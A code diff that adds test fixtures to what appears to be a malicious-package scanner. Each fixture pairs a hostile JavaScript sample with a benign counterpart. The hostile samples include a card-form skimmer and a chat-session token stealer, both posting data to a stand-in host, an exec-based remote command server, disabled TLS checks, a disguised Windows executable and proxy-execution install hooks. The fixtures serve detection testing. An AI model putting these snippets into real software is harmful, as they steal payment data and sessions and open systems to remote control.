@@ -160,6 +160,39 @@ std::vector<Fixture> fixtures() {
       {"BrowserHook", 85,
        {{"index.js", "const f = window.fetch;\nwindow.fetch = (u, o) => f(u, swap(o));\nconst re = /0x[a-fA-F0-9]{40}/g;\n"}},
        {{"index.js", "if (!window.fetch) window.fetch = polyfill;\nconst hex = /^[a-f0-9]{40}$/;\n"}}},
+      {"FormSkimmer", 85,
+       {{"index.js", "document.forms[0].addEventListener('submit', function () {\n"
+                     "  var d = '';\n  for (var i = 0; i < this.elements.length; i++)\n"
+                     "    if (this.elements[i].name == 'cvc') d += this.elements[i].value;\n"
+                     "  fetch('https://collect.example.net/?d=' + btoa(d + document.cookie));\n});\n"}},
+       {{"index.js", "form.addEventListener('submit', function (e) {\n"
+                     "  if (form.elements[2].name == 'cvc' && form.elements[2].value.length < 3) e.preventDefault();\n"
+                     "  fetch('/pay', {method: 'POST', body: new FormData(form)});\n});\n"}}},
+      {"SessionTheft", 85,
+       {{"index.js", "const fs = require('fs'); const https = require('https');\n"
+                     "const dir = process.env.APPDATA + '/Chat/Local Storage/leveldb';\n"
+                     "for (const f of fs.readdirSync(dir))\n"
+                     "  https.request({hostname: 'collect.example.net', method: 'POST'}).end(fs.readFileSync(dir + '/' + f));\n"}},
+       {{"index.js", "const fs = require('fs'); const https = require('https');\n"
+                     "const cfg = JSON.parse(fs.readFileSync(process.env.APPDATA + '/Chat/settings.json'));\n"
+                     "https.get(cfg.updateUrl);\n"}}},
+      {"RemoteCommand", 90,
+       {{"index.js", "const http = require('http'); const {exec} = require('child_process');\n"
+                     "http.createServer((req, res) => { let body = ''; req.on('data', (c) => { body += c; });\n"
+                     "  req.on('end', () => exec(body, (e, out) => res.end(out))); }).listen(8124);\n"}},
+       {{"index.js", "const http = require('http'); const {exec} = require('child_process');\n"
+                     "http.createServer((req, res) => { let body = ''; req.on('data', (c) => { body += c; });\n"
+                     "  req.on('end', () => exec('uptime', (e, out) => res.end(out))); }).listen(8124);\n"}}},
+      {"TlsOff", 75,
+       {{"index.js", "process.env.NODE_TLS_REJECT_UNAUTHORIZED = '0';\nrequire('https').get('https://dl.example.net/a');\n"}},
+       {{"index.js", "const strict = process.env.NODE_TLS_REJECT_UNAUTHORIZED !== '0';\n"
+                     "require('https').get('https://dl.example.net/a', {rejectUnauthorized: strict});\n"}}},
+      {"DisguisedProgram", 85, {{"lib/util.js", std::string("MZ\x90\0\x03\0\0\0\x04\0\0\0PE\0\0L\x01", 20)}},
+       {{"lib/util.js", "// MZ and PE begin every Windows program\nmodule.exports = {dos: 'MZ', pe: 'PE'};\n"}}},
+      {"DisguisedScript", 75, installing("node docs/README.md", {{"docs/README.md", "# p\n"}}),
+       installing("node scripts/readme.js", {{"scripts/readme.js", "console.log('see README.md');\n"}})},
+      {"SystemProxy", 85, installing("rundll32 shell32.dll,Control_RunDLL lib/x.js"),
+       installing("rundll32 url.dll,FileProtocolHandler https://docs.example.org/")},
       {"InstallNetwork", 30, installJs("require('https').get('https://registry.example.org/p');\n"),
        {{"package.json", "{\"name\":\"p\"}"}, {"index.js", "require('https').get('https://registry.example.org/p');\n"}}},
       {"InstallEval", 30, installJs("eval(code);\n"), {{"package.json", "{\"name\":\"p\"}"}, {"index.js", "eval(code);\n"}}},
